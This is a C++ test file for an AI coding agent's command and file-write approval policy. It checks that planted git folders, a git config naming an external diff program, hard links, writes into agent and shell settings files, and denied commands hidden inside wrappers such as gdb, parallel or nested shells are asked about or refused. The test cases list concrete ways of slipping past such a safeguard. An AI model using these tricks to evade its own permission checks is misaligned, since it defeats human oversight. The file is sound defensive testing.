// fsmonitor, a pager) git obeys. Real git says which folders it takes for a
// repository.
TEST(ApprovalPolicy, ApprovalsHoldOnlyInTheCheckoutsOwnWorkTree) {
  namespace fs = std::filesystem;
  testing::TempDir dir;
  const fs::path repo = dir / "repo";
  ASSERT_TRUE(testing::make_repo(repo).ok());
  fs::create_directories(repo / "src/deep");
  // A bare layout written into the checkout, and a nested repository.
  ASSERT_TRUE(
      testing::git_sync(dir.path(), {"init", "-q", "--bare", (repo / "src/planted").string()})
          .ok());
  fs::create_directories(repo / "src/planted/sub");
  ASSERT_TRUE(testing::make_repo(repo / "vendor").ok());
  fs::create_directories(dir / "outside");
  // git itself takes the planted folder for a repository other than the checkout.
  auto planted_git_dir = testing::git_sync(repo / "src/planted", {"rev-parse", "--git-dir"});
  ASSERT_TRUE(planted_git_dir.ok());
  EXPECT_EQ(util::trim(planted_git_dir.value()), ".");

  auto p = defaults();
  p.auto_approve_readonly_shell = true;
  struct Case {
    nlohmann::json cwd;  // null: the request names none
    const char* command;
    V expected;
  };
  const Case cases[] = {
      {nullptr, "git status", V::Approve},
      {repo.string(), "git status", V::Approve},
      {(repo / "src/deep").string(), "git status", V::Approve},
      {"src/deep", "ls", V::Approve},
      {(repo / "src/planted").string(), "git status", V::Ask},
      {(repo / "src/planted/sub").string(), "git log", V::Ask},
      {(repo / "vendor").string(), "git status", V::Ask},
      {(repo / ".git").string(), "git status", V::Ask},
      {(dir / "outside").string(), "ls", V::Ask},
      {(repo / "no-such").string(), "ls", V::Ask},
      {42, "ls", V::Ask},
      // The deny list holds wherever the command runs.
      {(dir / "outside").string(), "git push", V::Deny},
      {(repo / "src/planted").string(), "sudo ls", V::Deny},
  };
  for (const auto& c : cases) {
    nlohmann::json params = cmd(c.command);
    if (!c.cwd.is_null()) params["cwd"] = c.cwd;
    EXPECT_EQ(name(evaluate_approval_policy(p, repo, ApprovalKind::CommandExecution, params)),
              std::string(name(c.expected)))
        << c.command << " in " << c.cwd.dump();
  }
}

// A git folder split in two, as git's own rule allows: "objects", "refs" and
// "config" in one folder, "HEAD" and a "commondir" naming it in another. Each
// write that lays it out is asked, and a command run in either half is not
// approved by the allow list: git there obeys the split folder's
// configuration (a diff program it names runs).
TEST(ApprovalPolicy, AGitFolderSplitByCommondirIsOne) {
  namespace fs = std::filesystem;
  testing::TempDir dir;
  const fs::path repo = dir / "repo";
  ASSERT_TRUE(testing::make_repo(repo).ok());
  auto p = defaults();
  p.auto_approve_workspace_writes = true;
  const auto write_verdict = [&](const fs::path& path) {
    return std::string(name(evaluate_approval_policy(
        p, repo, ApprovalKind::FileChange, nlohmann::json{{"path", util::path_to_utf8(path)}})));
  };
  const auto run_verdict = [&](const fs::path& cwd, const char* command) {
    nlohmann::json params = cmd(command);
    params["cwd"] = util::path_to_utf8(cwd);
    return std::string(
        name(evaluate_approval_policy(p, repo, ApprovalKind::CommandExecution, params)));
  };
  // The halves as the agent writes them, in either order: the write that
  // completes the layout is asked, and so is every later one into either half.
  fs::create_directories(repo / "A/objects");
  EXPECT_EQ(write_verdict(repo / "A/config"), "approve");
  EXPECT_EQ(write_verdict(repo / "A/refs/heads/main"), "ask");
  fs::create_directories(repo / "A/refs/heads");
  EXPECT_EQ(write_verdict(repo / "A/config"), "ask");
  testing::write_file(repo / "A/config", "[diff]\n\texternal = ./run-me\n");
  EXPECT_EQ(write_verdict(repo / "B/HEAD"), "approve");  // no common folder named yet
  testing::write_file(repo / "B/HEAD", "ref: refs/heads/main\n");
  EXPECT_EQ(write_verdict(repo / "B/commondir"), "ask");
  testing::write_file(repo / "B/commondir", "../A\n");
  EXPECT_EQ(write_verdict(repo / "B/HEAD"), "ask");
  EXPECT_EQ(write_verdict(repo / "B/hooks/post-checkout"), "ask");
  // The other order: "commondir" first, then the HEAD beside it.
  testing::write_file(repo / "C/commondir", "../A\n");
  EXPECT_EQ(write_verdict(repo / "C/HEAD"), "ask");
  // git itself takes B for a repository whose common folder is A.
  auto common = testing::git_sync(repo / "B", {"rev-parse", "--git-common-dir"});
  ASSERT_TRUE(common.ok()) << common.error().full();
  EXPECT_EQ(fs::canonical(repo / "B" / std::string(util::trim(common.value()))),
            fs::canonical(repo / "A"));
  EXPECT_EQ(run_verdict(repo / "B", "git diff HEAD~1 HEAD"), "ask");
  EXPECT_EQ(run_verdict(repo / "B", "git log"), "ask");
  // A "commondir" that names no common folder makes no repository: git
  // there works on the checkout, and the allow list holds.
  testing::write_file(repo / "D/HEAD", "ref: refs/heads/main\n");
  testing::write_file(repo / "D/commondir", "../nowhere\n");
  auto top = testing::git_sync(repo / "D", {"rev-parse", "--show-toplevel"});
  ASSERT_TRUE(top.ok()) << top.error().full();
  EXPECT_EQ(fs::canonical(std::string(util::trim(top.value()))), fs::canonical(repo));
  EXPECT_EQ(run_verdict(repo / "D", "git log"), "approve");
#ifndef _WIN32
  // A "commondir" that is a pipe is not read (the read would block the
  // verdict): no common folder is named by it.
  testing::write_file(repo / "E/HEAD", "ref: refs/heads/main\n");
  ASSERT_EQ(::mkfifo((repo / "E/commondir").c_str(), 0600), 0);
  EXPECT_EQ(run_verdict(repo / "E", "git log"), "approve");
  EXPECT_EQ(write_verdict(repo / "E/objects/x"), "approve");
#endif
  // Long use: the verdicts hold on every asking, the folders unchanged.
  for (int i = 0; i < 200; ++i) {
    ASSERT_EQ(run_verdict(repo / "B", "git diff HEAD~1 HEAD"), "ask") << i;
    ASSERT_EQ(write_verdict(repo / "A/config"), "ask") << i;
  }
}

// A file with a second name may be one in the git folder: its path inside the
// tree says nothing of where the write lands.
TEST(ApprovalPolicy, AWriteToAFileWithASecondNameIsAsked) {
  namespace fs = std::filesystem;
  testing::TempDir dir;
  const fs::path repo = dir / "repo";
  ASSERT_TRUE(testing::make_repo(repo).ok());
  testing::write_file(repo / "plain.txt", "a");
  testing::write_file(dir / "outside.txt", "b");
  fs::create_hard_link(repo / ".git/config", repo / "config-link");
  fs::create_hard_link(dir / "outside.txt", repo / "outside-link");
  auto writes = defaults();
  writes.auto_approve_workspace_writes = true;
  struct Case {
    fs::path path;
    V expected;
  };
  const Case cases[] = {
      {repo / "config-link", V::Ask},
      {repo / "outside-link", V::Ask},
      {repo / "plain.txt", V::Approve},
      {repo / "new.txt", V::Approve},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(name(evaluate_approval_policy(writes, repo, ApprovalKind::FileChange,
                                            nlohmann::json{{"path", util::path_to_utf8(c.path)}})),
              std::string(name(c.expected)))
        << c.path;
  }
}

// With workspace writes approved, a write into what an agent program or a
// shell loads from the checkout (hooks, MCP servers, the command acpx starts,
// a folder's entry script) is still asked, wherever in the tree it stands,
// by its own name or by where a link makes it land; reading those files
// stays approved. What merely looks alike is a work-tree file.
TEST(ApprovalPolicy, WritesIntoProgramAndShellSettingsAreAsked) {
  namespace fs = std::filesystem;
  testing::TempDir dir;
  // The checkout under a folder that carries one of the names: only what is
  // below the checkout counts.
  const fs::path repo = dir / ".claude" / "repo";
  ASSERT_TRUE(testing::make_repo(repo).ok());
  testing::write_file(repo / ".claude/settings.json", "{}");
  fs::create_directories(repo / "store");
  auto writes = defaults();
  writes.auto_approve_workspace_writes = true;
  struct Case {
    fs::path path;
    V expected;
  };
  std::vector<Case> cases = {
      {repo / ".claude/settings.json", V::Ask},
      {repo / ".claude/settings.local.json", V::Ask},
      {repo / ".claude/commands/x.md", V::Ask},
      {repo / ".mcp.json", V::Ask},
      {repo / "pkg/web/.mcp.json", V::Ask},
      {repo / "pkg/web/.claude/settings.json", V::Ask},
      {repo / ".codex/config.toml", V::Ask},
      {repo / ".cursor/cli.json", V::Ask},
      {repo / ".cursor/hooks.json", V::Ask},
      {repo / ".grok/config.toml", V::Ask},
      {repo / ".acpxrc.json", V::Ask},
      {repo / ".muse/settings.json", V::Ask},
      {repo / ".envrc", V::Ask},
      {repo / "sub/.envrc", V::Ask},
      {repo / ".env", V::Ask},
      {repo / ".env.leave", V::Ask},
      {repo / ".autoenv.zsh", V::Ask},
      {repo / "mise.toml", V::Ask},
      {repo / ".mise.local.toml", V::Ask},
      {repo / "mise.production.toml", V::Ask},
      {repo / ".config/mise.toml", V::Ask},
      {repo / ".config/mise/conf.d/a.toml", V::Ask},
      {repo / "mise/config.toml", V::Ask},
      {repo / ".shadowenv.d/500_env.lisp", V::Ask},
      {repo / "src/../.claude/settings.json", V::Ask},
      {repo / ".agents/skills/x/SKILL.md", V::Ask},
      {repo / ".envrc.local", V::Ask},
      {repo / ".env.local", V::Ask},
      {repo / "shell.nix", V::Ask},
      {repo / "flake.nix", V::Ask},
      {repo / "sub/flake.nix", V::Ask},
      {repo / "default.nix", V::Ask},
      {repo / "flake.lock", V::Ask},
      // Alike, and no settings of anybody's.
      {repo / "CLAUDE.md", V::Approve},
      {repo / "AGENTS.md", V::Approve},
      {repo / ".env.example", V::Approve},
      {repo / "envrc", V::Approve},
      {repo / "docs/claude/settings.json", V::Approve},
      {repo / "mise.txt", V::Approve},
      {repo / "default.nix.md", V::Approve},
      {repo / "flake.lock.txt", V::Approve},
      {repo / "src/config/mise.rs", V::Approve},
      {repo / "store/settings.json", V::Approve},
  };
#ifndef _WIN32
  // A link in the tree into such a folder, and such a folder that is a link
  // elsewhere in the tree.
  fs::create_symlink(".claude", repo / "conf");
  fs::create_directories(repo / "pkg");
  fs::create_symlink("../store", repo / "pkg/.cursor");
  cases.insert(cases.end(),
               {{repo / "conf/settings.json", V::Ask}, {repo / "pkg/.cursor/mcp.json", V::Ask}});
#endif
  for (const auto& c : cases) {
    EXPECT_EQ(name(evaluate_approval_policy(writes, repo, ApprovalKind::FileChange,
                                            nlohmann::json{{"path", util::path_to_utf8(c.path)}})),
              std::string(name(c.expected)))
        << c.path;
  }

  // The user's settings are read as any file is; a program other than the
  // read-only ones given one of them is asked, as for the git folder.
  auto p = readonly_shell();
  p.allowlist_commands.insert(p.allowlist_commands.end(), {"cp", "sed"});
  const CommandVerdict commands[] = {
      {"cat .claude/settings.json", V::Approve},
      {"grep -r hooks .claude", V::Approve},
      {"cp evil.json .claude/settings.json", V::Ask},
      {"cp evil.json sub/.mcp.json", V::Ask},
      {"sed -i s/a/b/ .envrc", V::Ask},
      {"cp evil.nix flake.nix", V::Ask},
      {"cp x .agents/skills/y.md", V::Ask},
      {"cp a.txt b.txt", V::Approve},
  };
  expect_verdicts(p, commands);
}

// git takes a folder with HEAD, objects and refs for a repository and obeys
// its configuration when started in it: a write into one is asked, and so is
// the write that completes the layout, in whatever order the parts come.
TEST(ApprovalPolicy, AWriteThatLaysOutAGitFolderIsAsked) {
  namespace fs = std::filesystem;
  testing::TempDir dir;
  const fs::path repo = dir / "repo";
  ASSERT_TRUE(testing::make_repo(repo).ok());
  // Laid out already, by hand and by git.
  testing::write_file(repo / "bareish/HEAD", "ref: refs/heads/main\n");
  fs::create_directories(repo / "bareish/objects");
  fs::create_directories(repo / "bareish/refs");
  ASSERT_TRUE(
      testing::git_sync(dir.path(), {"init", "-q", "--bare", (repo / "planted").string()}).ok());
  // Two parts of three.
  testing::write_file(repo / "no-refs/HEAD", "ref: refs/heads/main\n");
  fs::create_directories(repo / "no-refs/objects");
  fs::create_directories(repo / "no-head/objects");
  fs::create_directories(repo / "no-head/refs");
  fs::create_directories(repo / "no-objects/refs");
  testing::write_file(repo / "no-objects/HEAD", "x\n");
  // One part of three.
  testing::write_file(repo / "head-only/HEAD", "x\n");
  auto writes = defaults();
  writes.auto_approve_workspace_writes = true;
  struct Case {
    fs::path path;
    V expected;
  };
  const Case cases[] = {
      {repo / "bareish/config", V::Ask},
      {repo / "bareish/hooks/post-checkout", V::Ask},
      {repo / "planted/config", V::Ask},
      {repo / "planted/deep/x", V::Ask},
      {repo / "no-refs/refs/heads/main", V::Ask},
      {repo / "no-head/HEAD", V::Ask},
      {repo / "no-objects/objects/info/alternates", V::Ask},
      // Shaped as a common folder: any folder's "commondir" may name it.
      {repo / "no-head/config", V::Ask},
      // Not laid out once written.
      {repo / "no-refs/config", V::Approve},
      {repo / "head-only/objects/x", V::Approve},
      {repo / "head-only/config", V::Approve},
      {repo / "src/HEAD", V::Approve},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(name(evaluate_approval_policy(writes, repo, ApprovalKind::FileChange,
                                            nlohmann::json{{"path", util::path_to_utf8(c.path)}})),
              std::string(name(c.expected)))
        << c.path;
  }
  // git itself agrees: the laid-out folder is a repository of its own.
  auto git_dir = testing::git_sync(repo / "bareish", {"rev-parse", "--git-dir"});
  ASSERT_TRUE(git_dir.ok()) << git_dir.error().full();
  EXPECT_EQ(util::trim(git_dir.value()), ".");
}

// A command whose folder the agent says it does not know (null) is judged
// nowhere: the allow list and the read-only rule do not approve it; the deny
// list still refuses.
TEST(ApprovalPolicy, ACommandInAnUnknownFolderIsNeverApproved) {
  testing::TempDir root;
  const CommandVerdict cases[] = {
      {"git status", V::Ask},
      {"ls", V::Ask},
      {"git push", V::Deny},
  };
  for (const auto& c : cases) {
    nlohmann::json params = cmd(c.command);
    params["cwd"] = nullptr;
    EXPECT_EQ(name(evaluate_approval_policy(readonly_shell(), root.path(),
                                            ApprovalKind::CommandExecution, params)),
              std::string(name(c.expected)))
        << c.command;
  }
}

// Programs whose job is to run their arguments as a command, and programs
// that run what they read: a denied command under any of them is refused;
// where what runs cannot be read from the line, nothing approves it, even
// an allow list that names the wrapper; a harmless command under a wrapper
// the allow list names is approved as before.
TEST(ApprovalPolicy, WrappersAreLookedThroughAndWhatCannotBeReadIsAsked) {
  const CommandVerdict refused[] = {
      // Resource limits, scheduling, fake privileges and roots.
      {"sudo -u bob git push", V::Deny},
      {"sudo -E -H git push origin main", V::Deny},
      {"fakeroot git push", V::Deny},
      {"fakeroot -l /lib/x.so -- sudo ls", V::Deny},
      {"fakechroot -s git push", V::Deny},
      {"prlimit --nofile=1024 git push", V::Deny},
      {"prlimit -n1024 -p 1 sudo ls", V::Deny},
      {"numactl --cpunodebind=0 git push", V::Deny},
      {"numactl -N 0 -m 0 sudo ls", V::Deny},
      {"cgexec -g cpu:grp git push", V::Deny},
      {"cpulimit -l 50 -- git push", V::Deny},
      {"trickle -d 10 git push", V::Deny},
      {"chpst -u nobody git push", V::Deny},
      {"setuidgid nobody git push", V::Deny},
      {"envdir ./env git push", V::Deny},
      {"systemd-inhibit --why=x git push", V::Deny},
      {"caffeinate -i git push", V::Deny},
      {"chronic git push", V::Deny},
      {"ifne -n git push", V::Deny},
      {"eatmydata git push", V::Deny},
      {"nocache git push", V::Deny},
      // Personality, time, sandboxes, networks.
      {"setarch x86_64 -R git push", V::Deny},
      {"linux32 git push", V::Deny},
      {"faketime '2020-01-01' git push", V::Deny},
      {"faketime -f '+1d' sudo ls", V::Deny},
      {"firejail --noprofile --net=none git push", V::Deny},
      {"aa-exec -p unconfined -- git push", V::Deny},
      {"torsocks git push", V::Deny},
      {"proxychains4 -q git push", V::Deny},
      // Tracing and debugging.
      {"valgrind --tool=memcheck --leak-check=full git push", V::Deny},
      {"catchsegv git push", V::Deny},
      {"gdb -batch -ex run --args git push", V::Deny},
      {"gdb -batch -ex 'shell git push'", V::Deny},
      {"lldb -b -- git push", V::Deny},
      {"unbuffer -p git push", V::Deny},
      // Sessions and namespaces.
      {"ssh-agent git push", V::Deny},
      {"ssh-agent -t 60 sh -c 'git push'", V::Deny},
      {"dbus-run-session -- git push", V::Deny},
      {"xvfb-run -a git push", V::Deny},
      {"ip netns exec blue git push", V::Deny},
      {"entr -s 'git push'", V::Deny},
      // Commands fed to what runs them.
      {"parallel git ::: push", V::Deny},
      {"parallel ::: 'git push' ls", V::Deny},
      {"echo push | parallel git", V::Deny},
      {"echo 'git push' | at now", V::Deny},
      {"echo 'git push' | batch", V::Deny},
      {"echo 'git push' | su", V::Deny},
      {"echo 'git push' | sudo -s", V::Deny},
      {"echo 'git push' | unshare -r", V::Deny},
      {"echo 'git push' | script -q /dev/null", V::Deny},
      {"bash <<< 'git push'", V::Deny},
      {"nice -n 5 timeout 10 stdbuf -oL fakeroot git push", V::Deny},
  };
  expect_verdicts(defaults(), refused);

  // An allow list that names the wrappers themselves.
  auto p = defaults();
  p.allowlist_commands.insert(
      p.allowlist_commands.end(),
      {"nice *", "timeout *", "xargs *", "at *", "parallel *", "sh *", "bash *", "fakeroot *",
       "prlimit *", "sudo -u bob *", "gdb *", "tmux *", "crontab *", "source *"});
  const CommandVerdict unknowable[] = {
      // A shell given a script file, or its input from what the line does
      // not print.
      {"sh build.sh", V::Ask},
      {"bash -e ./x", V::Ask},
      {"nice sh < cmds.txt", V::Ask},
      {"source ./env.sh", V::Ask},
      // Words or commands read from a file or another program.
      {"xargs -a list.txt git", V::Ask},
      {"at -f job.txt now", V::Ask},
      {"at now", V::Ask},
      {"parallel git :::: args.txt", V::Ask},
      // An option the runner does not know may take the command's place.
      {"nice --frobnicate 5 git push2", V::Ask},
      {"timeout -Z 5 git status", V::Ask},
      {"fakeroot -Q x git status", V::Ask},
      {"prlimit -Q x ls", V::Ask},
      // Where the runner's command is a program of its own choosing.
      {"gdb -x cmds.gdb", V::Ask},
      {"tmux new-session -d 'git status'", V::Ask},
      {"crontab jobs.txt", V::Ask},
      // Nested deeper than is followed.
      {"sh -c \"sh -c 'sh -c \\\"sh -c \\\\\\\"sh -c ls\\\\\\\"\\\"'\"", V::Ask},
  };
  expect_verdicts(p, unknowable);
  const CommandVerdict harmless[] = {
      {"nice -n 5 ls", V::Approve},      {"timeout 5 git status", V::Approve},
      {"fakeroot -- ls", V::Approve},    {"prlimit --nofile=64 ls", V::Approve},
      {"sudo -u bob ls", V::Deny},  // "sudo" stays on the deny list
      {"gdb --args ./prog", V::Approve},
  };
  expect_verdicts(p, harmless);
}

}  // namespace
}  // namespace korvel::run
